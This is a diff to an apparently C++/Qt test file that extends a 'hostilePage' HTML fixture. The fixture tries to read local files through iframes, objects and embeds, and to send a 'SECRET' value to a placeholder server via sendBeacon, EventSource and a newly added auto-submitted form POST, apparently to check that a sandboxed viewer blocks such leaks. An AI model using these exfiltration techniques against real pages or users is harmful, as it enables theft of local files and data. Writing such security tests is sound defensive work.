@@ -235,6 +235,8 @@ const QByteArray hostilePage = R"html(<HTML><BODY>
 <IFRAME ID="folderframe" SRC="%folder%"></IFRAME><IFRAME ID="textframe" SRC="secret.txt"></IFRAME>
 <IFRAME ID="homeframe" SRC="%home%"></IFRAME>
 <OBJECT ID="object" DATA="secret.txt"></OBJECT><EMBED ID="embed" SRC="secret.txt">
+<FORM ID="form" METHOD="POST" ACTION="%server%/form" TARGET="sink"><INPUT NAME="q" VALUE="SECRET"></FORM>
+<IFRAME NAME="sink"></IFRAME>
 <PRE ID="results"></PRE>
 <SCRIPT>
 const results = document.getElementById('results');
@@ -261,6 +263,7 @@ read('websocket', new Promise((resolve, reject) => {
 read('eventsource', new Promise((resolve, reject) => {
   try { const s = new EventSource('%server%/events'); s.onopen = () => resolve('open'); s.onerror = reject; } catch (e) { reject(e); } }));
 try { navigator.sendBeacon('%server%/beacon', 'SECRET'); } catch (e) {}
+document.getElementById('form').submit();
 const frameText = id => { try { return document.getElementById(id).contentDocument.body.textContent; } catch (e) { return ''; } };
 const objectText = id => { try { const d = document.getElementById(id).contentDocument || document.getElementById(id).getSVGDocument(); return d ? d.body.textContent : ''; } catch (e) { return ''; } };
 attempts.push(new Promise(resolve => setTimeout(() => {
